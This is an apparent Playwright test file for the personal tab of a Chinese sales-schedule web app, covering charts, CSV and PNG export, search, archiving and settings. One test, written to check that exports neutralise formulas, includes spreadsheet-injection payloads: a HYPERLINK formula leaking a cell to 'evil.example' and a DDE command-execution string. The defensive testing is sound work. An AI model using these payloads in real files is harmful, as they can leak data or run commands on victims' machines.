/*
 * Drives the personal tab of the schedule screen in a browser and checks what it shows, stores and
 * offers as downloads. Every test hands a list of items, sometimes empty, to openMeTab, which
 * freezes the date, writes the items to storage and only then opens the page, so days, rates and
 * counts can be asserted exactly. Actions start from a row found by its label, and many end in an
 * alert dialog that is dismissed before another row is used. Downloaded files are read back in
 * Node, and the CSV is also opened by LibreOffice where that is installed.
 */
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { read as readWorkbook, utils } from '@e965/xlsx';
import { test, expect, seedStorage, readStorage } from './fixtures';
import { hasLibreOffice } from './workbenchData';

/**
 * The cells LibreOffice makes of a CSV file when it opens it the way most exposed to formulas:
 * UTF-8, quoted fields not forced to text, formulas evaluated. Saved as xlsx and read back.
 */
function libreOfficeCells(csvBytes: Buffer): Record<string, { t: string; v: unknown; f?: string }> {
  // A fresh directory per call holds the CSV, the LibreOffice profile and the result, so no
  // earlier conversion can be mistaken for this one.
  const dir = mkdtempSync(join(tmpdir(), 'csv-'));
  const csvFile = join(dir, 'schedule.csv');
  writeFileSync(csvFile, csvBytes);
  // The private profile keeps this run apart from a LibreOffice already running under the default
  // one. The call blocks, and throws on a non-zero exit or after 120 seconds, so a hung conversion
  // fails the test instead of stalling it.
  execFileSync(
    'libreoffice',
    [
      `-env:UserInstallation=file://${dir}/profile`,
      '--headless',
      '--infilter=CSV:44,34,76,1,,0,false,true,false,false,false,-1,true',
      '--convert-to',
      'xlsx',
      '--outdir',
      dir,
      csvFile,
    ],
    { stdio: 'pipe', timeout: 120_000 },
  );
  // The directory also holds the CSV and the profile, so the result is picked by its extension.
  // Throwing here gives a clear message when the converter exits normally but leaves no output.
  const xlsx = readdirSync(dir).find((name) => name.endsWith('.xlsx'));
  if (!xlsx) throw new Error('LibreOffice wrote no xlsx');
  const workbook = readWorkbook(readFileSync(join(dir, xlsx)));
  const sheet = workbook.Sheets[workbook.SheetNames[0] ?? ''] ?? {};
  // Keys starting with "!" are sheet metadata such as "!ref". Dropping them leaves only cell
  // addresses like "A2", so callers may treat every value as a cell.
  return Object.fromEntries(Object.entries(sheet).filter(([key]) => !key.startsWith('!'))) as Record<
    string,
    { t: string; v: unknown; f?: string }
  >;
}

type Item = Record<string, unknown>;
/**
 * Shared by all tests in the same worker and never reset. Ids and default titles therefore stay
 * distinct within a test, but their numbers depend on which tests ran before, so assertions should
 * use titles they set themselves.
 */
let serial = 0;
function item(fields: Item = {}): Item {
  serial += 1;
  // The default date equals the default day of openMeTab, so a plain item() falls on "today" and
  // is not completed. The spread comes last so that a test overrides only the fields it cares
  // about.
  return {
    id: `sch_1772600000000_me${String(serial).padStart(4, '0')}`,
    title: `日程${serial}`,
    date: '2026-03-05',
    startTime: '09:00',
    endTime: '10:00',
    type: 'visit',
    customer: '',
    location: '',
    notes: '',
    priority: 'medium',
    remindBefore: 15,
    repeat: 'none',
    attachments: [],
    completed: false,
    createdAt: '2026-03-01T01:00:00.000Z',
    ...fields,
  };
}

async function openMeTab(
  page: Page,
  items: Item[],
  at = '2026-03-05T10:00:00+08:00',
  extra: Record<string, string> = {},
) {
  // Only the date is frozen; timers keep running, so dialogs and delayed work still proceed. It is
  // set before the page loads, so the first render already sees this day.
  await page.clock.setFixedTime(new Date(at));
  // The user id "u1" has to agree with the suffix of the items key and with the migration marker.
  // Extra entries are spread last and can replace any of these, which the header tests use to swap
  // in another user record.
  await seedStorage(page, {
    auth_token: 'tok-me',
    user_info: JSON.stringify({ id: 'u1', phone: '13800138000', nickname: '小周' }),
    schedule_items_migrated: 'u1',
    schedule_items_u1: JSON.stringify(items),
    ...extra,
  });
  await page.goto('/schedule');
  await page.getByRole('navigation', { name: '日程标签' }).getByRole('button', { name: '我的' }).click();
  // Waiting for a heading of this tab lets callers read the page at once, including through
  // helpers that do not retry.
  await expect(page.getByRole('heading', { name: '完成率趋势' })).toBeVisible();
}

const alertDialog = (page: Page) => page.getByRole('alertdialog');
async function expectAlert(page: Page, title: string, message: string) {
  await expect(alertDialog(page).getByRole('heading')).toHaveText(title);
  await expect(alertDialog(page)).toContainText(message);
}
async function dismiss(page: Page) {
  await alertDialog(page).getByRole('button', { name: '确定' }).click();
  // Waits until the dialog is really gone, so a following expectAlert cannot match the old one
  // while it is closing.
  await expect(alertDialog(page)).toHaveCount(0);
}
/**
 * Matches by contained text, so the label has to occur in one row only; otherwise a click fails
 * for matching several elements.
 */
const row = (page: Page, label: string) => page.locator('.sch-row', { hasText: label });
/**
 * Reads the inline style rather than the computed one, which keeps percentages such as "8%"
 * instead of pixels. It does not retry, so the chart must already be drawn when it is called.
 */
const heights = (page: Page, selector: string) =>
  page.locator(selector).evaluateAll((nodes) => nodes.map((node) => (node as HTMLElement).style.height));

test.describe('me tab', () => {
  test('header, the overall rate over all items, and bars at their minimum for an empty week', async ({
    page,
  }) => {
    // All ten items lie a month before the seven charted days, 27 February to 5 March. The chart
    // is therefore empty while the overall rate still counts them: 4 of 10 is 40 %.
    const old = Array.from({ length: 10 }, (_, index) => item({ date: '2026-02-05', completed: index < 4 }));
    await openMeTab(page, old);
    await expect(page.locator('.sch-me-head')).toContainText('小小周13800138000');
    await expect(page.getByText('近7天 · 总完成率 40%')).toBeVisible();
    // A day without items keeps a small visible bar: 8 % for the total and 4 % for the completed
    // part, not zero.
    expect(await heights(page, '.sch-bar-total')).toEqual(Array(7).fill('8%'));
    expect(await heights(page, '.sch-bar-done')).toEqual(Array(7).fill('4%'));
    await expect(page.locator('.sch-chart-label')).toHaveText([
      '2/27',
      '2/28',
      '3/1',
      '3/2',
      '3/3',
      '3/4',
      '3/5',
    ]);
    await expect(row(page, '导出CSV')).toContainText('10条日程');
    await expect(row(page, '自动归档')).toContainText('4条已完成');
    await expect(page.getByText('销售日程 v1.0.0')).toBeVisible();
  });

  // The expected head is three texts run together: the first character of the displayed name, that
  // name, then the phone. With the phone as the name this gives "1", "13800138000" and
  // "13800138000"; with neither readable it gives "用" and "用户".
  for (const [name, record, head] of [
    [
      'an object nickname shows the phone',
      { id: 'u1', nickname: { zh: '周' }, phone: '13800138000' },
      '11380013800013800138000',
    ],
    [
      'a numeric phone shows its digits',
      { id: 'u1', nickname: null, phone: 13800138000 },
      '11380013800013800138000',
    ],
    ['no readable text shows the default name', { id: 'u1', nickname: ['周'], phone: {} }, '用用户'],
  ] as const) {
    test(`header from a user record of wrong types: ${name}`, async ({ page }) => {
      // Passing undefined selects the default time, and the extra user_info replaces the seeded
      // one.
      await openMeTab(page, [], undefined, { user_info: JSON.stringify(record) });
      await expect(page.locator('.sch-me-head')).toHaveText(head);
      // An object turned into a string without a check would appear as "[object Object]".
      await expect(page.locator('.sch-me-head')).not.toContainText('object');
    });
  }

  test('2 of 2 draws a green bar at 80 %, 1 of 3 an orange one at about 27 %', async ({ page }) => {
    await openMeTab(page, [
      item({ date: '2026-03-04', completed: true }),
      item({ date: '2026-03-04', completed: true }),
      item({ date: '2026-03-05', completed: true }),
      item({ date: '2026-03-05' }),
      item({ date: '2026-03-05' }),
    ]);
    const day = (date: string) => page.locator(`.sch-chart-day[data-day="${date}"]`);
    const style = (date: string, part: string) =>
      day(date)
        .locator(part)
        .evaluate((node) => ({
          height: (node as HTMLElement).style.height,
          color: getComputedStyle(node).backgroundColor,
        }));
    // The completed bar is the day's own rate scaled to 80 %: 2 of 2 gives 80 %, while 1 of 3
    // gives 80 / 3, about 26.67 %. The colour differs with the rate too, green for the full day
    // and orange for a third.
    expect(await style('2026-03-04', '.sch-bar-done')).toEqual({ height: '80%', color: 'rgb(16, 185, 129)' });
    const oneOfThree = await style('2026-03-05', '.sch-bar-done');
    expect(parseFloat(oneOfThree.height)).toBeCloseTo(26.67, 1);
    expect(oneOfThree.color).toBe('rgb(245, 158, 11)');
    // Total bars are relative to the busiest day. With three items on 5 March that day reaches 100
    // %, and the two items on 4 March give 2 / 3, about 66.67 %.
    expect(parseFloat((await style('2026-03-04', '.sch-bar-total')).height)).toBeCloseTo(66.67, 1);
    expect((await style('2026-03-05', '.sch-bar-total')).height).toBe('100%');
    await expect(page.getByText('近7天 · 总完成率 60%')).toBeVisible();
  });

  test('CSV at 00:30 local time: named by the local day, BOM first, re-read into the fields', async ({
    page,
  }) => {
    // Half past midnight at +08:00 is still 4 March in UTC, so a file name built from the UTC date
    // would show the wrong day. The quotes and the line break in the first item exercise CSV
    // quoting.
    await openMeTab(
      page,
      [item({ title: '拜访"张总"', notes: 'a\nb', date: '2026-03-05' }), item({ completed: true })],
      '2026-03-05T00:30:00+08:00',
    );
    // The wait is registered before the click and awaited after it; registered later, it could
    // miss the event.
    const download = page.waitForEvent('download');
    await row(page, '导出CSV').click();
    const file = await download;
    expect(file.suggestedFilename()).toBe('销售日程_2026-03-05.csv');
    await expectAlert(page, '导出成功', '已导出 2 条日程为CSV文件');
    const bytes = readFileSync((await file.path()) ?? '');
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // The fatal option makes malformed UTF-8 throw instead of turning into replacement characters.
    // The three BOM bytes are skipped so that they do not end up in the first heading.
    const text = new TextDecoder('utf-8', { fatal: true }).decode(bytes.subarray(3));
    // With raw set, the parser leaves "2026-03-05" and "09:00" as text rather than converting them
    // to dates. The defval below fills empty cells, so every row keeps its column positions.
    const workbook = readWorkbook(text, { type: 'string', raw: true });
    const rows = utils.sheet_to_json<string[]>(workbook.Sheets[workbook.SheetNames[0] ?? '']!, {
      header: 1,
      raw: false,
      defval: '',
    });
    expect(rows[0]).toEqual([
      '标题',
      '日期',
      '开始时间',
      '结束时间',
      '类型',
      '客户',
      '地点',
      '优先级',
      '状态',
      '备注',
    ]);
    expect(rows[1]).toEqual([
      '拜访"张总"',
      '2026-03-05',
      '09:00',
      '10:00',
      'visit',
      '',
      '',
      'medium',
      '未完成',
      'a\nb',
    ]);
    expect(rows[2]?.[8]).toBe('已完成');
  });

  test('fields a spreadsheet would run open in LibreOffice as text, not as formulas', async ({ page }) => {
    test.skip(!hasLibreOffice, 'libreoffice is not installed (Debian: libreoffice-calc-nogui)');
    // Covers the leading characters =, +, -, @, tab and carriage return. The seven texts fill
    // seven of the eight free-text cells of two items; the last cell gets an ordinary note for
    // comparison.
    const hostile = [
      '=HYPERLINK("http://evil.example/?q="&A1,"点我")',
      '+86 138 0013 8000',
      '-1+2',
      '@SUM(1+1)',
      '\t=1+1',
      '\r=1+1',
      "=cmd|' /C calc'!A0",
    ];
    await openMeTab(page, [
      item({ title: hostile[0], customer: hostile[1], location: hostile[2], notes: hostile[3] }),
      item({ title: hostile[4], customer: hostile[5], location: hostile[6], notes: '普通备注' }),
    ]);
    const download = page.waitForEvent('download');
    await row(page, '导出CSV').click();
    const cells = libreOfficeCells(readFileSync((await (await download).path()) ?? ''));
    // A cell carries f only when it holds a formula, so an empty list means none of the fields was
    // taken as one.
    expect(Object.values(cells).filter((cell) => cell.f !== undefined)).toEqual([]);
    // title, customer, location and notes are columns A, F, G and J
    const shown = ['A2', 'F2', 'G2', 'J2', 'A3', 'F3', 'G3'].map((ref) => cells[ref]?.v);
    // LibreOffice reads a carriage return inside a quoted field as a line break
    expect(shown).toEqual(hostile.map((text) => `'${text.replace('\r', '\n')}`));
    // Ordinary text has to come through without the leading apostrophe that the other fields
    // receive.
    expect(cells.J3?.v).toBe('普通备注');
  });

  test('an empty list exports nothing', async ({ page }) => {
    await openMeTab(page, []);
    // The counter is read only after the alert has appeared, when the click has already been
    // handled.
    let downloads = 0;
    page.on('download', () => (downloads += 1));
    await row(page, '导出CSV').click();
    await expectAlert(page, '提示', '暂无日程数据可导出');
    expect(downloads).toBe(0);
  });

  test('the summary image is a 750 px wide PNG named by the day; the block is hidden again', async ({
    page,
  }) => {
    await openMeTab(page, [item({ title: '拜访张总' })]);
    const download = page.waitForEvent('download');
    await row(page, '导出图片').click();
    const file = await download;
    expect(file.suggestedFilename()).toBe('销售日程_2026-03-05.png');
    await expectAlert(page, '导出成功', '日程摘要图片已保存');
    await dismiss(page);
    await expect(row(page, '导出图片')).toContainText('截图保存');
    // The bytes travel into the page as base64 because evaluate arguments must be serialisable.
    // Decoding them there proves that the browser accepts the file as an image, and yields its
    // real pixel size.
    const base64 = readFileSync((await file.path()) ?? '').toString('base64');
    const size = await page.evaluate(async (data) => {
      const image = new Image();
      image.src = `data:image/png;base64,${data}`;
      await image.decode();
      return [image.naturalWidth, image.naturalHeight];
    }, base64);
    expect(size[0]).toBe(750);
    expect(size[1]).toBeGreaterThan(300);
    await expect(page.locator('.sch-summary-block')).toBeHidden();
  });

  test('a renderer that fails to load: "截图生成失败，请重试", block hidden again', async ({ page }) => {
    // Blocked before the page opens, so neither an early nor a late request for the renderer can
    // succeed.
    await page.route(/html2canvas/, (route) => route.abort());
    await openMeTab(page, [item()]);
    await row(page, '导出图片').click();
    await expectAlert(page, '导出失败', '截图生成失败，请重试');
    await expect(page.locator('.sch-summary-block')).toBeHidden();
    // toBeHidden would also pass if the block were missing; this reads the element and pins its
    // inline display value.
    expect(
      await page.locator('.sch-summary-block').evaluate((node) => (node as HTMLElement).style.display),
    ).toBe('none');
    await expect(row(page, '导出图片')).toContainText('截图保存');
  });

  test('search: case-insensitive, untrimmed, latest day first', async ({ page }) => {
    // The word sits in the notes, the title and the location in turn, and in both cases, so all
    // three fields must be searched for three hits.
    await openMeTab(page, [
      item({ title: '电话', notes: 'call ABC today', date: '2026-03-01' }),
      item({ title: 'xabc拜访', date: '2026-03-09' }),
      item({ title: '会议', location: '上海ABC大厦', date: '2026-03-09', customer: '王总' }),
    ]);
    await row(page, '搜索日程').click();
    const box = page.getByRole('textbox', { name: '搜索日程' });
    await expect(box).toBeFocused();
    await expect(page.getByText('输入关键词搜索日程')).toBeVisible();
    await box.fill('abc');
    await expect(page.getByText('找到 3 条结果')).toBeVisible();
    // Both items of 9 March come before the one of 1 March, and within the same day they keep
    // their stored order.
    await expect(page.locator('.sch-search-card .sch-card-title')).toHaveText(['xabc拜访', '会议', '电话']);
    await expect(page.locator('.sch-search-card').nth(1)).toContainText('👤 王总');
    await expect(page.locator('.sch-search-card').nth(1)).toContainText('📍 上海ABC大厦');
    // The leading space counts as part of the keyword. Only "call ABC today" has a space before
    // the letters, so three hits become one.
    await box.fill(' abc');
    await expect(page.getByText('找到 1 条结果')).toBeVisible();
    await expect(page.locator('.sch-search-card .sch-card-title')).toHaveText(['电话']);
    await box.fill('zzz');
    await expect(page.getByText('未找到与「zzz」相关的日程')).toBeVisible();
    await page.getByRole('button', { name: '清除' }).click();
    await expect(page.getByText('输入关键词搜索日程')).toBeVisible();
    await page
      .getByRole('dialog', { name: '搜索日程' })
      .getByRole('button', { name: '关闭', exact: true })
      .click();
    await expect(page.getByRole('dialog')).toHaveCount(0);
  });

  test('archive: 90 days with only newer items archives nothing; 30 days moves the old one', async ({
    page,
  }) => {
    // Counted from 5 March 2026, 90 days reach back to 5 December and 30 days to 3 February. Both
    // items are newer than the first limit, and only the one of 1 January is older than the
    // second.
    await openMeTab(page, [
      item({ date: '2026-02-20', completed: true }),
      item({ date: '2026-01-01', completed: true }),
    ]);
    await row(page, '自动归档').click();
    await expect(page.getByText('当前有 2 条已完成的日程，选择归档天数：')).toBeVisible();
    await expect(page.getByRole('button', { name: /30天/ })).toHaveAttribute('aria-pressed', 'true');
    await page.getByRole('button', { name: /90天/ }).click();
    await page.getByRole('button', { name: '确认归档' }).click();
    await expectAlert(page, '提示', '没有需要归档的日程（90天前）');
    await dismiss(page);
    expect(JSON.parse((await readStorage(page, 'schedule_items_u1')) ?? '[]')).toHaveLength(2);

    // Nothing is chosen this time: the reopened panel starts at 30 days again rather than at the
    // 90 picked before.
    await row(page, '自动归档').click();
    await page.getByRole('button', { name: '确认归档' }).click();
    await expectAlert(page, '归档完成', '已归档 1 条 30 天前的已完成日程');
    await dismiss(page);
    await expect(row(page, '自动归档')).toContainText('1条已完成');
    // Archived items go under a key named by the day of archiving, not by their own date.
    expect(JSON.parse((await readStorage(page, 'schedule_archive_2026-03-05')) ?? '[]')).toHaveLength(1);
  });

  test('reminder: off with 30 chosen stores "false" and "30"; on again shows 30 marked', async ({ page }) => {
    await openMeTab(page, []);
    await expect(row(page, '日程提醒')).toContainText('已关闭');
    await row(page, '日程提醒').click();
    const toggle = page.getByRole('switch', { name: '日程提醒开关' });
    await toggle.click();
    await expect(page.getByRole('button', { name: '15分钟' })).toHaveAttribute('aria-pressed', 'true');
    // The lead time is chosen while the switch is on and the switch is turned off afterwards, so
    // the save has to store the minutes even though reminders are off.
    await page.getByRole('button', { name: '30分钟' }).click();
    await toggle.click();
    await page.getByRole('button', { name: '保存设置' }).click();
    await expectAlert(page, '已保存', '日程提醒已关闭');
    await dismiss(page);
    expect([
      await readStorage(page, 'schedule_reminder_enabled'),
      await readStorage(page, 'schedule_reminder_minutes'),
    ]).toEqual(['false', '30']);

    await row(page, '日程提醒').click();
    await page.getByRole('switch', { name: '日程提醒开关' }).click();
    await expect(page.getByRole('button', { name: '30分钟' })).toHaveAttribute('aria-pressed', 'true');
    await page.getByRole('button', { name: '保存设置' }).click();
    await expectAlert(page, '已保存', '日程提醒已开启，提前30分钟通知');
    await dismiss(page);
    await expect(row(page, '日程提醒')).toContainText('提前30分钟通知');
  });

  test('a stored lead time without a leading number reads 15; the dark switch flips the screen', async ({
    page,
  }) => {
    // The stored text has no digits to parse, so the row must fall back to 15 minutes instead of
    // showing a broken number.
    await openMeTab(page, [], undefined, {
      schedule_reminder_enabled: 'true',
      schedule_reminder_minutes: '分钟',
    });
    await expect(row(page, '日程提醒')).toContainText('提前15分钟通知');
    const dark = page.getByRole('switch', { name: '深色模式' });
    await expect(dark).toHaveAttribute('aria-checked', 'false');
    await dark.click();
    await expect(page.locator('html')).toHaveClass(/dark/);
    expect(await readStorage(page, 'schedule_dark_mode')).toBe('true');
    await expect(page.getByRole('button', { name: '切换到浅色模式' })).toBeVisible();
  });

  test('help: sections, the rights table as given, one question open at a time', async ({ page }) => {
    await openMeTab(page, []);
    await row(page, '使用帮助').click();
    const sheet = page.getByRole('dialog', { name: '使用帮助' });
    for (const heading of [
      '快速入门',
      '四个Tab功能说明',
      '常用操作指引',
      '常见问题',
      '团队角色权限',
      '日程类型颜色',
    ])
      await expect(sheet.getByRole('heading', { name: heading })).toBeVisible();
    // Each string is one table row with its cells run together, in the order function, owner,
    // administrator, member. The array form also fixes the number and order of the rows.
    await expect(sheet.locator('.sch-rights tr')).toHaveText([
      '功能拥有者管理员成员',
      '查看团队数据✓✓✓',
      '填写日报✓✓✓',
      '审阅他人日报✓✓—',
      '移除成员✓✓—',
      '分享邀请码✓✓✓',
    ]);
    await expect(sheet.locator('.sch-help-type')).toHaveText([
      '🏢拜访',
      '📞电话',
      '👥会议',
      '🔄跟进',
      '📌其他',
    ]);
    const managers = sheet.getByRole('button', { name: '管理员和普通成员有什么区别？' });
    await managers.click();
    await expect(sheet).toContainText('仅创始人可以设置管理员');
    // Opening a second question must close the first, so its answer disappears and exactly one
    // answer remains.
    await sheet.getByRole('button', { name: '如何创建团队？' }).click();
    await expect(sheet).not.toContainText('仅创始人可以设置管理员');
    await expect(sheet.locator('.sch-faq-a')).toHaveCount(1);
    await expect(sheet).toContainText('销售日程 v1.0.0 · 如有问题请联系客服');
    await sheet.getByRole('button', { name: '关闭' }).click();
    await expect(sheet).toHaveCount(0);
  });
});
